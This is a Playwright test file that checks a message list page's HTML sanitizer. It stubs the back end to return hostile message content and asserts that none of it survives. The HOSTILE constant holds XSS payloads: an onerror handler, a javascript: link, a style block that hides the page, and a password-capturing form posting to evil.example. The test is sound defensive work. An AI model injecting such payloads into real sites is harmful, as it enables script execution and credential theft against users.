// Markup from the back end as the built app shows it: hostile message contents reach the
// screen only through the sanitizer.
import { expect, openSignedIn, test } from './fixtures'

const LIST = 'message/user/msg/listPagerByAppId/10001'

const HOSTILE =
  '<b>合同已盖章</b><img src=x onerror="window.__xss=1"><a href="javascript:window.__xss=1">点我</a>' +
  '<style>body{display:none}</style><form action="https://evil.example/"><input name="pw"></form>' +
  '<a href="https://news.example/a">详情</a>'

test('a hostile message content shows its text and nothing that runs', async ({ page, standin, errors }) => {
  const body = JSON.stringify({
    code: '0000',
    msg: '',
    data: { pageCount: 1, result: [{ id: 'x1', isRead: 0, createTime: '2026-12-01 10:00:00', content: HOSTILE, targetType: 'WORKFLOW' }] },
  })
  await standin.fault({ path: LIST, body, times: 1 })
  await openSignedIn(page, standin, '/pages/message/list/index')

  const content = page.locator('.message-item__content').first()
  await expect(content).toContainText('合同已盖章')
  await expect(content.locator('b')).toHaveText('合同已盖章')
  await expect(content.locator('script, style, form, input, [onerror]')).toHaveCount(0)
  await expect(content.locator('a[href]')).toHaveCount(1)
  await expect(content.locator('a[href]')).toHaveAttribute('href', 'https://news.example/a')
  await expect(page.locator('body')).toBeVisible()
  expect(await page.evaluate(() => (window as unknown as { __xss?: number }).__xss)).toBeUndefined()
  expect(errors).toEqual([])
})
